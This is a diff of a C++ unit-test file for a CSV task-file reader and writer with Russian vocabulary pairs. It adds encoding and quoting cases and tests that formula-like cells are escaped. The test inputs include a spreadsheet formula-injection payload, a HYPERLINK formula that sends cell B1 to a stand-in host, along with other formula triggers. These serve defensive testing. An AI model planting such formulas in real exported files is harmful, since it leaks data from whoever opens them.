@@ -9,7 +9,9 @@
 // third-party
 #include <gtest/gtest.h>
 // std
+#include <algorithm>
 #include <fstream>
+#include <random>
 
 namespace {
 
@@ -69,7 +71,14 @@ INSTANTIATE_TEST_SUITE_P(
                       GoodFile{"quotedFieldsAsTheRfcHasThem", "\"a;b\";\"он сказал \"\"да\"\"\"\n\"c\";d\n", ';',
                                "UTF-8", Pairs{{"a;b", "он сказал \"да\""}, {"c", "d"}}},
                       GoodFile{"blanksAroundAndEmptyLinesAndEmptyCells", "\n  кот ;  cat\n;;\n\nсобака;dog;;\n", ';',
-                               "UTF-8", CatDog}),
+                               "UTF-8", CatDog},
+                      GoodFile{"blanksInsideQuotesAreKept", "\" кот\t\";  \"\tcat \"  \n\"собака\";dog\n", ';', "UTF-8",
+                               Pairs{{" кот\t", "\tcat "}, {"собака", "dog"}}},
+                      // The apostrophe before a formula's first character is the writer's, not the
+                      // teacher's; any other apostrophe is text.
+                      GoodFile{"apostropheBeforeAFormulaIsTakenAway",
+                               "'=1+1;'-5\n\"'@a\";'+b\n''=x;'кот\n\"'\t=y\";'\n-5;-2+3\n", ';', "UTF-8",
+                               Pairs{{"=1+1", "-5"}, {"@a", "+b"}, {"'=x", "'кот"}, {"\t=y", "'"}, {"-5", "-2+3"}}}),
     [](const auto &info) { return std::string(info.param.name); });
 
 // ---- files with problems: each marked by its line ----
@@ -121,7 +130,23 @@ INSTANTIATE_TEST_SUITE_P(
         BadFile{"lineNumbersAfterAMultiLineField",
                 "\"кот\nкошка\";cat\nсобака;dog\nсобака;hound\n",
                 {{1, "несколько строк"}, {4, "уже есть в строке 3"}}},
-        BadFile{"utf8MarkWithBrokenBytes", "\xEF\xBB\xBFкот;cat\n\xC0\xC1;dog\n", {{0, "повреждён"}}}),
+        BadFile{"utf8MarkWithBrokenBytes", "\xEF\xBB\xBFкот;cat\n\xC0\xC1;dog\n", {{0, "повреждён"}}},
+        BadFile{"blanksInQuotesAreAnEmptyText", "кот;\"  \"\n\" \t\";dog\nмышь;mouse\n",
+                {{1, "пустой ответ"}, {2, "пустой вопрос"}}},
+        // Windows-1251 «собака;dog» between lines of UTF-8.
+        BadFile{"utf8AndWindows1251Lines",
+                "cat;dog\nкот;cat\n\xF1\xEE\xE1\xE0\xEA\xE0;dog\nмышь;mouse\n",
+                {{0, "строка 2 в UTF-8, а строка 3 — нет"}}},
+        BadFile{"utf16LittleEndianWithAMark", std::string("\xFF\xFE:\x04;\x00""c\x00\r\x00\n\x00", 12),
+                {{0, "в кодировке UTF-16"}}},
+        BadFile{"utf16BigEndianWithAMark", std::string("\xFE\xFF\x04:\x00;\x00""c\x00\n", 10),
+                {{0, "Сохраните файл в кодировке UTF-8"}}},
+        // «кот;cat» and «пёс;dog» without a mark: zero bytes after every Latin character.
+        BadFile{"utf16WithoutAMark",
+                std::string("\x3A\x04\x3E\x04\x42\x04;\x00""c\x00""a\x00t\x00\r\x00\n\x00"
+                            "\x3F\x04\x51\x04\x41\x04;\x00""d\x00o\x00g\x00\r\x00\n\x00",
+                            36),
+                {{0, "в кодировке UTF-16"}}}),
     [](const auto &info) { return std::string(info.param.name); });
 
 // ---- a first line of column names ----
@@ -301,6 +326,99 @@ TEST(TaskFileTest, writtenFileReadsBackTheSamePairsAndIsWrittenTheSameAgain)
     EXPECT_EQ(readQuestions, q);
     EXPECT_EQ(readAnswers, a);
     EXPECT_EQ(TTaskFile::Write(readQuestions, readAnswers), file);
+}
+
+// ---- cells as written ----
+
+struct CellCase {
+    const char *name;
+    std::string text;
+    std::string cell;
+};
+
+// The case's name in the test's output, in place of its bytes.
+void PrintTo(const CellCase &cell, std::ostream *out)
+{
+    *out << cell.name;
+}
+
+class CsvFieldTest : public ::testing::TestWithParam<CellCase>
+{
+};
+
+TEST_P(CsvFieldTest, isWrittenSoThatASpreadsheetShowsTheTextAndReadingGivesItBack)
+{
+    EXPECT_EQ(TTaskFile::CsvField(GetParam().text), GetParam().cell);
+    const TTaskFile::Result read = TTaskFile::Parse(TTaskFile::CsvField(GetParam().text) + ";x\nq;y\n");
+    ASSERT_FALSE(read.pairs.empty());
+    EXPECT_EQ(read.pairs[0].question, GetParam().text);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Cells, CsvFieldTest,
+    ::testing::Values(CellCase{"plain", "кот", "кот"}, CellCase{"formula", "=1+1", "'=1+1"},
+                      CellCase{"hyperlink", "=HYPERLINK(\"http://x/?d=\"&B1,\"y\")",
+                               "\"'=HYPERLINK(\"\"http://x/?d=\"\"&B1,\"\"y\"\")\""},
+                      CellCase{"plus", "+7", "'+7"}, CellCase{"at", "@SUM(A1)", "'@SUM(A1)"},
+                      CellCase{"minusBeforeAnExpression", "-2+3", "'-2+3"},
+                      CellCase{"negativeNumber", "-5", "-5"}, CellCase{"negativeFraction", "-0,5", "-0,5"},
+                      CellCase{"minusAlone", "-", "'-"}, CellCase{"dash", "-кот", "'-кот"},
+                      CellCase{"teachersApostropheBeforeAFormula", "'=x", "''=x"},
+                      CellCase{"teachersApostropheBeforeANumber", "'-5", "''-5"},
+                      CellCase{"teachersApostropheBeforeText", "'кот", "'кот"},
+                      CellCase{"equalsLater", "2+2=4", "2+2=4"}, CellCase{"tab", "кот\tрыжий", "\"кот\tрыжий\""},
+                      CellCase{"leadingTab", "\t=1", "\"'\t=1\""}, CellCase{"trailingTab", "кот\t", "\"кот\t\""},
+                      CellCase{"blanksAround", " кот ", "\" кот \""},
+                      CellCase{"noBreakSpaceAround", "\xC2\xA0кот", "\"\xC2\xA0кот\""},
+                      CellCase{"separatorAndQuote", "a;\"b\"", "\"a;\"\"b\"\"\""}, CellCase{"comma", "2,5", "2,5"}),
+    [](const auto &info) { return std::string(info.param.name); });
+
+TEST(TaskFileTest, aTabInATextNoLongerTurnsIntoTheSeparator)
+{
+    const std::vector<std::string> questions = {"кот\tрыжий", "пёс\t"}, answers = {"cat", "dog"};
+    const TTaskFile::Result read = TTaskFile::Parse(TTaskFile::Write(questions, answers));
+    ASSERT_TRUE(read.ok()) << Problems(read);
+    EXPECT_EQ(read.separator, ';');
+    EXPECT_EQ(read.Questions(), questions);
+    EXPECT_EQ(read.Answers(), answers);
+}
+
+// Any task the format allows reads back the same from the file written of it.
+TEST(TaskFileTest, everyValidTaskReadsBackTheSameFromItsFile)
+{
+    const std::vector<std::string> alphabet = {";", ",", "\t", "\"", "'", "=", "+", "-", "@", " ", "\xC2\xA0",
+                                               "к", "о", "т", "Ё", "я", "a", "Z", "5", "0", ".", "\\"};
+    std::mt19937 random(20);
+    const auto below = [&](size_t n) { return std::uniform_int_distribution<size_t>(0, n - 1)(random); };
+    const auto text = [&] {
+        std::string t;
+        const size_t length = below(4) == 0 ? TTaskFile::MaxTextChars : 1 + below(12);
+        for (size_t i = 0; i < length; ++i)
+            t += alphabet[below(alphabet.size())];
+        return t;
+    };
+    const auto blank = [](const std::string &t) {
+        return t.find_first_not_of(" \t") == std::string::npos
+            || std::all_of(t.begin(), t.end(), [](char c) { return c == ' ' || c == '\t' || c == '\xC2' || c == '\xA0'; });
+    };
+    for (int task = 0; task < 300; ++task) {
+        std::vector<std::string> questions, answers;
+        const size_t pairs = 2 + below(6);
+        while (questions.size() < pairs) {
+            const std::string q = text(), a = text();
+            if (blank(q) || blank(a) || std::find(questions.begin(), questions.end(), q) != questions.end())
+                continue;
+            questions.push_back(q);
+            answers.push_back(a);
+        }
+        if (std::all_of(answers.begin(), answers.end(), [&](const std::string &a) { return a == answers[0]; }))
+            answers[0] += "1";
+        const std::string file = TTaskFile::Write(questions, answers);
+        const TTaskFile::Result read = TTaskFile::Parse(file, {}, TTaskFile::Header::No);
+        ASSERT_TRUE(read.ok()) << Problems(read) << "\n" << file;
+        ASSERT_EQ(read.Questions(), questions) << file;
+        ASSERT_EQ(read.Answers(), answers) << file;
+    }
 }
 
 // ---- reading from a file ----
